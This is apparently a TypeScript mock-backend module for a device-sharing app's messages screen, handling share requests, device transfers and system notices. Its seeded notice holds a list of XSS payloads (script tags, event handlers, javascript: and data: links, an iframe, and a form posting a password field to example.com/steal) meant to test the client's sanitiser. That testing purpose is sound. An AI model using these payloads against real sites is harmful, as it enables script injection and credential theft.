// What the messages screen reads and answers: share requests to and from an account, the
// shares it received, its transfers and the service's system notices. Share requests live in
// `world.shareRequests` and transfers in `world.shares.transfers`; this module seeds them and
// applies the answers.
import type { World } from './index';
import type { Account } from './accounts';
import type { Device, Group } from './devices';
import { ownsDevice, realAuthOf, type TransferRecord } from './shares';
import type { ShareRequest } from './shareRequests';

export interface SystemNotice {
  notice_id: number;
  title: string;
  title_en: string;
  /** Rich text as the service's editor stores it: any markup, hostile markup included. */
  content: string;
  content_en: string;
  /** Epoch milliseconds. */
  create_date: number;
}

/** Share-request states. */
export const REQUEST_PENDING = 0;
export const REQUEST_AGREED = 1;
export const REQUEST_REJECTED = 2;

/** Transfer states as the service keeps them; the sender sees a refusal as 4. */
export const TRANSFER_PENDING = 0;
export const TRANSFER_ACCEPTED = 1;
export const TRANSFER_WITHDRAWN = 2;
export const TRANSFER_REFUSED = 3;
const TRANSFER_REFUSED_FOR_SENDER = 4;

/** The remote-write bit of `net_view_write_auth`. */
export const REMOTE_WRITE_BIT = 64;

export class Messages {
  readonly notices: SystemNotice[] = [];
  /** An engineer's right to answer share requests; managers always have it. */
  readonly handlerAuth = new Map<string, 0 | 1>();
}

const same = (a: string, b: string) => a.toLowerCase() === b.toLowerCase();

export function handlerAuthOf(world: World, account: Account): 0 | 1 {
  if (account.utype === 1) return 1;
  if (account.utype === 3) return world.messages.handlerAuth.get(account.userName) ?? 0;
  return 0;
}

/** Whether the account may agree to or refuse share requests for this device. */
export function mayAnswerFor(world: World, account: Account, device: Device): boolean {
  return ownsDevice(account.userName, device) && handlerAuthOf(world, account) === 1;
}

export function pendingCounts(world: World, userName: string): { handNoticeCount: number; requestShareCount: number } {
  return {
    handNoticeCount: world.shares.transfers.filter((t) => t.state === TRANSFER_PENDING && same(t.to, userName)).length,
    requestShareCount: world.shareRequests.list.filter((r) => r.state === REQUEST_PENDING && same(r.handlerUserName, userName)).length,
  };
}

export function myRequests(world: World, userName: string) {
  return world.shareRequests.list
    .filter((r) => same(r.requestUserName, userName))
    .map((r) => ({ id: r.id, handlerUserName: r.handlerUserName, machineCode: r.machineCode, state: r.state, create_date: r.create_date }));
}

export function requestsToMe(world: World, userName: string) {
  return world.shareRequests.list
    .filter((r) => same(r.handlerUserName, userName))
    .map((r) => {
      const d = world.device(r.device_id);
      const remote = d && d.devType === 1 && d.pnet_view_auth === 1 ? REMOTE_WRITE_BIT : 0;
      return {
        id: r.id, device_id: r.device_id, boxName: d?.name ?? r.boxName, machineCode: r.machineCode,
        requestUserName: r.requestUserName, state: r.state, create_date: r.create_date,
        real_auth: realAuthOf(world, userName, r.device_id), net_view_write_auth: remote,
      };
    });
}

export function shareNotices(world: World, userName: string) {
  return world.shares.shares
    .filter((s) => same(s.account, userName))
    .flatMap((s) => {
      const d = world.device(s.device_id);
      return d ? [{ id: s.id, device_id: d.id, device_name: d.name, machine_code: d.machineCode, share_account: s.sharer, cfg_role: s.cfg_role }] : [];
    });
}

export function transferNotices(world: World, userName: string) {
  const row = (t: TransferRecord, userNameShown: string, state: number) => {
    const d = world.device(t.device_id);
    return { id: t.id, device_id: t.device_id, deviceName: d?.name ?? '', machineCode: d?.machineCode ?? '', userName: userNameShown, state, create_date: t.create_date };
  };
  return world.shares.transfers.flatMap((t) => {
    if (same(t.to, userName)) return [row(t, t.from, t.state)];
    if (same(t.from, userName) && t.state === TRANSFER_REFUSED) return [row(t, t.to, TRANSFER_REFUSED_FOR_SENDER)];
    return [];
  });
}

/** The pending request of this id that the account may answer, for this device. */
export function answerableRequest(world: World, account: Account, requestId: string, deviceId: string): ShareRequest | null {
  const r = world.shareRequests.list.find((x) => String(x.id) === requestId && String(x.device_id) === deviceId);
  const d = r && world.device(r.device_id);
  if (!r || !d || r.state !== REQUEST_PENDING || !same(r.handlerUserName, account.userName)) return null;
  return mayAnswerFor(world, account, d) ? r : null;
}

/** A share made in answer to a request marks it agreed; a share made without one changes nothing. */
export function agreeShareRequest(world: World, account: Account, requestId: string, deviceId: string, sharedWith: string): void {
  const r = answerableRequest(world, account, requestId, deviceId);
  if (r && same(r.requestUserName, sharedWith)) r.state = REQUEST_AGREED;
}

/** The account takes over a device handed to it, into its own group and under the given name. */
export function acceptTransfer(world: World, account: Account, a: { handId: string; machineCode: string; name: string; group: Group }): 'ok' | 'no_transfer' | 'wrong_device' {
  const t = world.shares.transfers.find((x) => String(x.id) === a.handId && x.state === TRANSFER_PENDING && same(x.to, account.userName));
  if (!t) return 'no_transfer';
  const d = world.device(t.device_id);
  if (!d || d.machineCode !== a.machineCode) return 'wrong_device';
  const previous = d.owner;
  d.owner = account.userName;
  d.levId = a.group.id;
  d.name = a.name;
  // Shares the previous holder gave go with the hand-over.
  const shares = world.shares.shares;
  for (let i = shares.length - 1; i >= 0; i--) if (shares[i].device_id === d.id && same(shares[i].sharer, previous)) shares.splice(i, 1);
  t.state = TRANSFER_ACCEPTED;
  return 'ok';
}

// Notice contents come from an editor that keeps whatever markup it is given: the hostile ones
// are here so that the client's sanitiser is tried against them.
const HOSTILE_EN = [
  '<p>Welcome to the <b>new</b> <i>release</i>.<script>window.__noticeRan = "script"</script></p>',
  '<img src="x" onerror="window.__noticeRan = \'onerror\'" alt="broken">',
  '<p onclick="window.__noticeRan = \'onclick\'">Tap here for nothing.</p>',
  '<a id="js-link" href="javascript:window.__noticeRan=\'href\'">Run me</a> ',
  '<a id="js-link-case" href=" JaVaScRiPt:window.__noticeRan=\'case\'">Run me too</a> ',
  '<a id="data-link" href="data:text/html,<script>parent.__noticeRan=1</script>">Data</a> ',
  '<iframe src="javascript:parent.__noticeRan=\'frame\'"></iframe>',
  '<svg><script>window.__noticeRan = "svg"</script></svg>',
  '<form action="http://example.com/steal"><input name="pwd" placeholder="password"></form>',
  '<style>body { display: none }</style>',
  '<ul><li>Faster lists</li><li>Fewer taps</li></ul>',
  '<p>Read the <a id="http-link" href="http://example.com/release-notes?a=1&amp;b=2">release notes</a>.</p>',
].join('');

export function seedMessages(world: World): Messages {
  const m = new Messages();
  const day = 24 * 3600 * 1000;
  const base = Date.UTC(2026, 0, 10, 9, 0);

  // Two more devices of the second manager: one offered to the first, one to hand over.
  const box = (id: number, name: string, machineCode: string): Device => ({
    id, name, devType: 0, state: 1, machineCode, product_code: '', password: '123456',
    owner: 'manager2', levId: 5, template_id: 0, other_temp: 0, pnet_view_auth: 1, remark: '', lng: 116.3 + id / 100, lat: 39.9 + id / 100,
  });
  world.devices.push(box(302, 'Handover box', 'V30200000000302'), box(303, 'Spare box', 'V30300000000303'));

  const request = (device_id: number, requestUserName: string, state: number, at: number) => {
    const d = world.device(device_id)!;
    const r = world.shareRequests.add({ device_id, machineCode: d.machineCode, boxName: d.name, requestUserName, handlerUserName: d.owner });
    r.state = state;
    r.create_date = at;
  };
  request(101, 'engineer', REQUEST_PENDING, base);
  request(202, 'manager2', REQUEST_PENDING, base + day);
  request(301, 'manager', REQUEST_AGREED, base - day);
  request(402, 'manager', REQUEST_REJECTED, base - 2 * day);

  const transfer = (device_id: number, from: string, to: string, state: number, at: number) =>
    world.shares.transfers.push({ id: world.shares.newId(), device_id, from, to, state, create_date: at });
  transfer(302, 'manager2', 'manager', TRANSFER_PENDING, base + day);
  transfer(109, 'manager2', 'manager', TRANSFER_ACCEPTED, base - 3 * day);
  transfer(110, 'manager', 'engineer', TRANSFER_REFUSED, base - 2 * day);
  transfer(301, 'manager2', 'manager', TRANSFER_WITHDRAWN, base - day);

  m.handlerAuth.set('engineer', 0);

  m.notices.push(
    {
      notice_id: 11, title: '服务维护通知', title_en: 'Service maintenance',
      content: '<p>服务将于<b>周六 02:00</b>维护两小时。</p>',
      content_en: '<p>The service is down for <b>two hours</b> on Saturday at 02:00.</p><p>See <a href="https://example.com/status">the status page</a>.</p>',
      create_date: base + 2 * day,
    },
    { notice_id: 12, title: '新版本发布', title_en: 'New release', content: HOSTILE_EN, content_en: HOSTILE_EN, create_date: base + day },
    { notice_id: 13, title: '仅中文通知', title_en: '', content: '<p>只有中文内容。</p>', content_en: '', create_date: base },
    { notice_id: 14, title: '旧通知', title_en: 'Older notice', content: '<p>旧的。</p>', content_en: '<p>Old news.</p>', create_date: base - 30 * day },
  );
  return m;
}
